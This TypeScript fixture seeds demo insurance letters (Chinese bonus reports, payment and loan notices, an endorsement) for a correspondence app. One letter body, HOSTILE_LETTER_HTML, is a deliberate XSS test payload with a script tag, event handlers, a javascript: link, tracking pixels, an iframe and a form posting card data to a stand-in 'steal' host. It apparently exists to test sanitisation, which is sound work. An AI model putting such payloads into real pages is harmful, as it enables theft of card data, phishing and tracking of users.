/**
 * The electronic letters of the correspondence demo customers: every letter type but one holds letters, read
 * and unread, two bonus reports share a policy, money comes with commas and as 0, dates in two forms.
 * One premium notice's body is hostile (scripts, handlers, a frame, a form, script and outside links).
 */
type Rec = Record<string, string>;

export interface SeedLetter {
  requestType: string;
  reportId: string;
  record: Rec;
  html: string;
}

const POLICY_A = '880100000001';
const POLICY_B = '880100000002';
const RISK = '岚屿金享分红';

function body(title: string, rows: [string, string][], note = ''): string {
  const cells = rows.map(([label, value]) => `<tr><td>${label}</td><td>${value}</td></tr>`).join('');
  return (
    `<h3 style="text-align:center">${title}</h3><p>尊敬的客户：</p>` +
    `<p>感谢您对本公司的信任，现将您保单的相关信息通知如下：</p>` +
    `<table border="1" cellpadding="4" style="border-collapse:collapse;width:100%">${cells}</table>` +
    `<p>${note || '如有疑问，请致电客户服务热线。'}</p><p style="text-align:right">岚屿人寿保险股份有限公司</p>`
  );
}

/** The hostile body: its text shows, nothing in it may run, load or navigate. */
export const HOSTILE_LETTER_HTML =
  `<h3>保险费交费通知书</h3><p id="hostile">请于应交日期前交纳保险费。</p>` +
  `<script>document.title='hacked';parent.postMessage('script ran','*')</script>` +
  `<img src="x" onerror="parent.postMessage('onerror ran','*')">` +
  `<img src="https://tracker.outside.example/pixel.gif">` +
  `<iframe src="https://outside.example/frame"></iframe>` +
  `<form action="https://outside.example/steal" method="post"><input name="card" value="1"><button>提交</button></form>` +
  `<a href="javascript:parent.postMessage('link ran','*')" id="scriptLink">点击查看</a> ` +
  `<a href="https://outside.example/phish" id="outsideLink">领取奖励</a>` +
  `<p onclick="parent.postMessage('click ran','*')">交费金额 &gt; 0 元</p>` +
  String.raw`<p style="background:u\72l(https://tracker.outside.example/escaped.gif)">交费提示</p>` +
  `<a href="#notes" id="toNotes">查看交费说明</a><div style="height:2000px"></div>` +
  `<p id="notes">交费说明：逾期未交纳保险费的，保单效力可能中止。</p>`;

const letter = (requestType: string, reportId: string, record: Rec, html: string): SeedLetter => ({
  requestType,
  reportId,
  record: { reportId, riskName: RISK, isRead: '0', ...record },
  html,
});

const valueLetter = (reportId: string, title: string, values: Rec, isRead = '0'): SeedLetter =>
  letter(
    '2',
    reportId,
    { policyNo: POLICY_B, isRead, ...values },
    body(title, [
      ['保单号', POLICY_B],
      ['日期', values.value2 ?? ''],
      ['金额', `${values.value3 ?? ''}元`],
    ]),
  );

export const SUBSCRIBER_LETTERS: SeedLetter[] = [
  letter(
    '1',
    '3175',
    { policyNo: POLICY_A, distributeDate: '2026-03-01', payType: '累积生息', amt: '1,234.5', acctAmt: '0' },
    body(
      '分红周年报告',
      [
        ['保单号', POLICY_A],
        ['年度红利', '1,234.50元'],
        ['派发日红利账户余额', '0.00元'],
      ],
      '红利实现率 &gt; 100% 的年度，本公司将另行通知。',
    ),
  ),
  letter(
    '1',
    '3175',
    { policyNo: POLICY_A, distributeDate: '20250301', payType: '累积生息', amt: '980', acctAmt: '1,234.50' },
    body('分红周年报告', [
      ['保单号', POLICY_A],
      ['年度红利', '980.00元'],
    ]),
  ),
  letter(
    '1',
    '3175',
    { policyNo: POLICY_B, distributeDate: '', value4: '2024-03-01', payType: '现金领取', amt: '0', acctAmt: '0', isRead: '1' },
    body('分红周年报告', [['保单号', POLICY_B]]),
  ),
  letter('2', '3194', { policyNo: POLICY_B, value2: '2026-05-20', value3: '3,600', value4: '2026-05-20' }, HOSTILE_LETTER_HTML),
  valueLetter('3192', '万能险对账单', { value1: '2025-12-31', value3: '52,300.8', value4: '2025-12-31' }),
  valueLetter('3192', '万能险对账单', { value1: '2024-12-31', value3: '48,100', value4: '2024-12-31' }, '1'),
  valueLetter('3205', '续期交费成功通知书', {
    value1: '2026-05-20',
    value2: '2026/05/21',
    value3: '3,600',
    value4: '2026-05-21',
  }),
  valueLetter('3206', '垫交通知书', { value2: '2026-06-01', value3: '1,200', value4: '2026-06-01' }, '1'),
  valueLetter('3201', '失效预警', { value1: '2026-07-20', value2: '2026-05-20', value3: '3,600', value4: '2026-05-20' }, '1'),
  valueLetter('3202', '续期交费转账失败通知书', { value1: '2026-05-20', value2: '2026-05-21', value3: '3,600' }, '1'),
  valueLetter('3177', '还款提醒', { value1: '2026-09-01', value2: '2026-03-01', value3: '10,000' }, '1'),
  valueLetter('3178', '贷款逾期通知', { value1: '2026-09-01', value2: '2026-03-01', value3: '10,000' }, '1'),
  valueLetter('3200', '失效通知', { value1: '2026-07-20', value2: '2026-05-20', value3: '3,600' }, '1'),
  valueLetter('3209', '给付通知书', { value1: '生存金', value2: '2026-04-01', value3: '5,000' }, '1'),
  valueLetter('3207', '贷款逾期终止通知', { value1: '2026-10-01', value2: '2026-03-01', value3: '10,000' }, '1'),
  valueLetter('3208', '投资业务报告书', { value2: '2025-12-31', value3: '200,000' }, '1'),
  letter(
    '3',
    '7451',
    {
      policyNo: POLICY_A,
      branchExcuteName: '客户资料变更',
      branchExcuteNo: 'BQ2026000001',
      channel: '岚屿寿险APP',
      createDate: '2026-02-14',
    },
    body('保全电子批单', [
      ['批单号', 'BQ2026000001'],
      ['变更项目', '联系电话'],
    ]),
  ),
];

/** The report whose letters the list answers as `electronicRider`. */
export const RIDER_REPORT = '3192';
/** The server's number of the endorsement letters. */
export const ENDORSEMENT_REPORT = '7451';
